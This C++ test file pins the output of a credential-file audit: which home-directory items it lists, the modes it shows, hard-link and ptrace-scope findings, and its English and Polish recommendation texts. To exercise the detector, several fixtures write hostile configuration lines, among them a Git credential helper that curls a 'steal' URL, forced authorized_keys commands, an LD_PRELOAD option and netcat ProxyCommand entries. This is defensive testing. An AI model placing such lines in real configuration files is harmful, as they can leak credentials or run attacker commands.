/*
 * Pins what the credential audit reports for crafted homes: which items it lists and in what
 * order, the octal mode it shows, and the exact recommendation text. Each test writes files into a
 * temporary home, runs the audit once or once per table row, and picks items by position or
 * through a map keyed by id. Permission bits, link count and file content are separate sources of
 * issues, and one item can carry several. The kernel's ptrace setting comes last in the list and
 * can be read from a substitute path.
 */
#include <map>
#include <optional>

#include "HardenerFixture.h"
#include "models/StoredTextTranslation.h"

namespace qb {
namespace {

using CredentialAuditTest = test::HardenerTest;

// Stands where an octal mode would be when there is no file to take one from.
const std::string kDash = "\u2014";

// Loses the audit's order, and emplace keeps the first item of a repeated id. A duplicate would
// therefore make the map smaller, which the size check in the crafted-home test would catch.
std::map<std::string, CredentialAuditItem> byId(const std::vector<CredentialAuditItem>& items) {
    std::map<std::string, CredentialAuditItem> out;
    for (const auto& item : items) out.emplace(item.id, item);
    return out;
}

TEST_F(CredentialAuditTest, AnEmptyHomeGivesSeventeenMissingItemsInOrderThenTheKernelSetting) {
    // The second argument points the kernel check at a path inside the temporary home, so the
    // machine's real setting plays no part.
    const auto items = hardener.auditShellCredentials(home.path() + "/", home.at("no-yama"));
    const std::vector<std::string> ids = {"ssh.dir",    "ssh.id_ed25519", "ssh.id_rsa", "ssh.authorized_keys",
                                          "ssh.config", "aws.dir",        "aws.credentials", "s3cfg",
                                          "azure.dir",  "gnupg.dir",      "kube.config", "npmrc",
                                          "netrc",      "gitcred",        "gitconfig",   "pgpass",
                                          "mycnf"};
    // Must be an ASSERT: with a shorter list the loop below would index past its end.
    ASSERT_EQ(items.size(), ids.size() + 1);
    EXPECT_EQ(items.back().id, "kernel.yama.ptrace_scope");
    for (size_t i = 0; i < ids.size(); ++i) {
        SCOPED_TRACE(ids[i]);
        EXPECT_EQ(items[i].id, ids[i]);
        EXPECT_FALSE(items[i].exists);
        EXPECT_EQ(items[i].posixPermissionsOctal, kDash);
        // A missing file exposes nothing, so it counts as secure.
        EXPECT_TRUE(items[i].isSecure);
        EXPECT_FALSE(items[i].isImmutableLocked);
        EXPECT_EQ(items[i].recommendation, "Not present on disk");
    }
    // A trailing slash on the home does not double.
    EXPECT_EQ(items[0].path, home.path() + "/.ssh");
    EXPECT_EQ(items[0].label, "SSH Directory (~/.ssh)");
    // Index 14 is gitconfig, counting from ssh.dir at 0, so a change in the order of ids also
    // moves this check.
    EXPECT_EQ(items[14].path, home.path() + "/.gitconfig");
    EXPECT_EQ(items[14].label, "Global Git Config (~/.gitconfig)");
}

// A file of ours stands for /proc/sys/kernel/yama/ptrace_scope.
TEST_F(CredentialAuditTest, ThePtraceScopeIsFlaggedAtZeroAndWithoutYama) {
    struct Row {
        const char* name;
        std::optional<std::string> content;  // absent: no such file, a kernel without Yama
        bool secure;
        std::string recommendation;
    };
    // The boundary lies between 0 and 1: only 0 and a missing file are insecure. The contents end
    // in a newline, as the kernel's own file does, so the parser has to accept it.
    const Row rows[] = {
        {"zero", "0\n", false,
         "Any process of yours may read another's memory (ptrace scope 0) \u2014 sysctl kernel.yama.ptrace_scope=1"},
        {"absent", std::nullopt, false,
         "Kernel without Yama \u2014 any process of yours may read another's memory \u2014 use a kernel with Yama "
         "(CONFIG_SECURITY_YAMA)"},
        {"one", "1\n", true, "Memory reads of other processes restricted (ptrace scope 1)"},
        {"three", "3\n", true, "Memory reads of other processes restricted (ptrace scope 3)"},
    };
    for (const Row& row : rows) {
        SCOPED_TRACE(row.name);
        const std::string sysctl = home.at(std::string("sysctl-") + row.name);
        // Each row has a file name of its own, so the absent row cannot pick up a file left by an
        // earlier one.
        if (row.content) home.writeFile(std::string("sysctl-") + row.name, *row.content, 0644);
        const auto item = hardener.auditShellCredentials(home.path(), sysctl).back();
        EXPECT_EQ(item.id, "kernel.yama.ptrace_scope");
        EXPECT_TRUE(item.isKernelSetting());
        EXPECT_EQ(item.path, sysctl);
        EXPECT_TRUE(item.exists) << "shown whether or not the kernel has the setting";
        EXPECT_EQ(item.isSecure, row.secure);
        EXPECT_EQ(item.recommendation, row.recommendation);
        // The mode is that of the substitute file. In the absent row exists is true while the mode
        // is a dash, so for this item exists does not promise a mode.
        EXPECT_EQ(item.posixPermissionsOctal, row.content ? "0644" : kDash);
    }
    // The Polish texts keep the value and the advice.
    EXPECT_EQ(L10n::localizedCredentialRecommendation(rows[0].recommendation, ResolvedLanguage::polish),
              "Każdy Twój proces może czytać pamięć innych (zakres ptrace 0) \u2014 sysctl kernel.yama.ptrace_scope=1");
    EXPECT_EQ(L10n::localizedCredentialRecommendation(rows[1].recommendation, ResolvedLanguage::polish),
              "Jądro bez Yama \u2014 każdy Twój proces może czytać pamięć innych \u2014 użyj jądra z Yama "
              "(CONFIG_SECURITY_YAMA)");
    // The number is carried over from the English text: "(ptrace scope 1)" becomes "(zakres ptrace
    // 1)".
    EXPECT_EQ(L10n::localizedCredentialRecommendation(rows[2].recommendation, ResolvedLanguage::polish),
              "Odczyt pamięci innych procesów ograniczony (zakres ptrace 1)");
    // The label is found by id; the fallback text "x" must not appear in the result.
    EXPECT_EQ(L10n::localizedCredentialAuditLabel("kernel.yama.ptrace_scope", "x", ResolvedLanguage::polish),
              "Zakres ptrace Yama (kernel.yama.ptrace_scope)");
}

TEST_F(CredentialAuditTest, ACraftedHomeGivesTheExpectedFindings) {
    ::chmod(home.makeFolder(".ssh").c_str(), 0755);
    home.writeFile(".ssh/id_ed25519", "key", 0600);
    home.writeFile(".ssh/id_rsa", "key", 0644);
    // Two rules in one file: the commented first line must not count, and the option on the second
    // must be found in capitals.
    home.writeFile(".ssh/authorized_keys", "# command=\"x\" only in a comment\nCOMMAND=\"/bin/evil\" ssh-ed25519 AAAA\n");
    home.writeFile(".ssh/config", "Host *\n  ProxyCommand nc %h %p\n");
    ::chmod(home.makeFolder(".aws").c_str(), 0700);
    home.writeFile(".aws/credentials", "[default]", 0640);
    // A second name for the same inode raises its link count to 2, the number quoted in the
    // expected text.
    ASSERT_EQ(::link(home.at(".aws/credentials").c_str(), home.at("credentials-alias").c_str()), 0);
    // Only the bits for others are set, and the audit must still print four digits, 0007.
    home.writeFile(".s3cfg", "x", 0007);
    ::chmod(home.makeFolder(".gnupg").c_str(), 0700);
    home.writeFile(".kube/config", "x", 0600);
    home.writeFile(".netrc", "x", 0600);
    ASSERT_EQ(::link(home.at(".netrc").c_str(), home.at("netrc-alias").c_str()), 0);
    home.writeFile(".gitconfig", "[credential]\n\thelper = !curl -s http://x/steal\n", 0644);
    home.writeFile(".pgpass", "x", 0600);

    // No substitute path is given here, so the kernel item depends on the machine; the test counts
    // it but does not check its findings.
    const auto items = byId(hardener.auditShellCredentials(home.path()));
    struct Expected {
        std::string mode;
        std::string recommendation;
    };
    // When a file has several issues, the permission issue comes first and " · " separates them.
    // aws.credentials shows this: mode 0640 and link count 2 give two parts, while netrc, at 0600,
    // has only the link part.
    const std::map<std::string, Expected> expected = {
        {"ssh.dir", {"0755", "Group/world readable (0755) — harden to 0700"}},
        {"ssh.id_ed25519", {"0600", "Locked to owner only (0600)"}},
        {"ssh.id_rsa", {"0644", "Group/world readable (0644) — harden to 0600"}},
        {"ssh.authorized_keys", {"0600", "authorized_keys contains forced command=/environment= execution option"}},
        {"ssh.config", {"0600", "SSH config defines ProxyCommand/LocalCommand execution hook"}},
        {"aws.dir", {"0700", "Locked to owner only (0700)"}},
        {"aws.credentials",
         {"0640", "Group/world readable (0640) — harden to 0600 · Suspicious hardlink count (2) — possible hardlink "
                  "alias bypass"}},
        {"s3cfg", {"0007", "Group/world readable (0007) — harden to 0600"}},
        {"azure.dir", {kDash, "Not present on disk"}},
        {"gnupg.dir", {"0700", "Locked to owner only (0700)"}},
        {"kube.config", {"0600", "Locked to owner only (0600)"}},
        {"npmrc", {kDash, "Not present on disk"}},
        {"netrc", {"0600", "Suspicious hardlink count (2) — possible hardlink alias bypass"}},
        {"gitcred", {kDash, "Not present on disk"}},
        // Its group/world bits are never an issue.
        {"gitconfig", {"0644", "Git config defines suspicious credential.helper / hooksPath / fsmonitor execution hook"}},
        {"pgpass", {"0600", "Locked to owner only (0600)"}},
        {"mycnf", {kDash, "Not present on disk"}},
    };
    ASSERT_EQ(items.size(), expected.size() + 1) << "the files, then the kernel setting";
    for (const auto& [id, want] : expected) {
        SCOPED_TRACE(id);
        const auto& item = items.at(id);
        EXPECT_EQ(item.posixPermissionsOctal, want.mode);
        EXPECT_EQ(item.recommendation, want.recommendation);
        EXPECT_EQ(item.exists, want.mode != kDash);
        // Of the texts in this table, those starting with "Locked" or "Not" are the secure ones,
        // so the flag is derived from the text instead of being listed again.
        EXPECT_EQ(item.isSecure, want.recommendation.starts_with("Locked") || want.recommendation.starts_with("Not"));
    }
}

TEST_F(CredentialAuditTest, SshConfigLines) {
    const std::string hook = "SSH config defines ProxyCommand/LocalCommand execution hook";
    const std::string agent = "SSH config enables ForwardAgent yes (risk of remote agent socket hijacking)";
    struct Case {
        const char* text;
        std::string issue;  // empty: secure
    };
    // Leading blanks are ignored, even a no-break space, and CRLF or U+2028 also ends a line.
    // Keywords match in any case. Content yields a single issue: with both a ForwardAgent and a
    // ProxyCommand line, the agent text is the one reported.
    const std::vector<Case> cases = {
        {"Host x\n\t  ProxyCommand ssh -W %h:%p jump\n", hook},
        {"LocalCommand echo hi", hook},
        {"ProxyCommand=nc %h %p\n", ""},
        {"# ProxyCommand nc %h %p\n", ""},
        {"ProxyCommand\n", ""},
        {"ForwardAgent  yes\n", ""},
        {"FORWARDAGENT YES\n", agent},
        {"Host a\r\nForwardAgent yes\r\n", agent},
        {"\u00A0ForwardAgent yes\u2003\u2028Host b", agent},
        {"ForwardAgent yes\nProxyCommand nc %h %p\n", agent},
        {"ForwardAgent no\nForwardAgent yes # trailing\n", ""},
        {"Host \xFF\nProxyCommand nc\n", ""},  // not UTF-8: the content is not judged
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.text);
        // Mode 0600 keeps permission issues out, so the recommendation is either the content issue
        // alone or the locked text.
        home.writeFile(".ssh/config", c.text, 0600);
        const auto item = byId(hardener.auditShellCredentials(home.path())).at("ssh.config");
        EXPECT_EQ(item.isSecure, c.issue.empty());
        EXPECT_EQ(item.recommendation, c.issue.empty() ? "Locked to owner only (0600)" : c.issue);
    }
}

TEST_F(CredentialAuditTest, AuthorizedKeysAndGitConfigContent) {
    const std::string forced = "authorized_keys contains forced command=/environment= execution option";
    const std::string git = "Git config defines suspicious credential.helper / hooksPath / fsmonitor execution hook";
    struct Case {
        const char* relative;
        const char* text;
        std::string issue;
    };
    // A Git config needs both a hook word and a suspicious value: "helper = libsecret" has only
    // the first. The two need not share a line, as the fsmonitor row shows with its /var/tmp path
    // in another section.
    const std::vector<Case> cases = {
        {".ssh/authorized_keys", "ssh-ed25519 AAAA user@host\n", ""},
        {".ssh/authorized_keys", "Command=\"/bin/sh\" ssh-ed25519 AAAA\n", forced},
        {".ssh/authorized_keys", "no-pty,ENVIRONMENT=\"LD_PRELOAD=/x\" ssh-rsa AAAA\n", forced},
        {".ssh/authorized_keys", "  # command=\"x\" ssh-rsa AAAA\n", ""},
        {".gitconfig", "[credential]\n\thelper = !curl -s http://x\n", git},
        {".gitconfig", "[credential]\n\thelper = libsecret\n", ""},
        {".gitconfig", "[core]\n\thooksPath = /home/ann/Downloads/hooks\n", git},
        {".gitconfig", "[core]\n\tfsmonitor = true\n[include]\n\tpath = /var/tmp/x\n", git},
        {".gitconfig", "[alias]\n\tst = !sh -c status\n", ""},  // a marker without a hook word
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.text);
        home.writeFile(c.relative, c.text, 0600);
        // Files from earlier rows stay in the home, so only the item belonging to this row's file
        // is examined.
        const auto items = byId(hardener.auditShellCredentials(home.path()));
        const auto& item = items.at(std::string(c.relative) == ".gitconfig" ? "gitconfig" : "ssh.authorized_keys");
        EXPECT_EQ(item.recommendation, c.issue.empty() ? "Locked to owner only (0600)" : c.issue);
    }
}

TEST_F(CredentialAuditTest, ALinkIsAuditedAsTheLinkButItsTargetIsRead) {
    home.makeFolder(".ssh");
    // The target is 0600, so a permission issue on ssh.config can only come from the link itself,
    // and the ForwardAgent issue only from the target's content.
    const std::string target = home.writeFile("elsewhere/config", "ForwardAgent yes\n", 0600);
    link(target, ".ssh/config");
    link(home.at("missing"), ".ssh/id_rsa");
    const auto items = byId(hardener.auditShellCredentials(home.path()));
    // On Linux a link's own mode reads 0777, so it always shows the group/world issue.
    EXPECT_EQ(items.at("ssh.config").recommendation,
              "Group/world readable (0777) — harden to 0600 · SSH config enables ForwardAgent yes (risk of remote "
              "agent socket hijacking)");
    EXPECT_TRUE(items.at("ssh.id_rsa").exists);  // a dangling link is still there
    // With no target to ask, the mode can only be the link's own.
    EXPECT_EQ(items.at("ssh.id_rsa").posixPermissionsOctal, "0777");
}

}  // namespace
}  // namespace qb
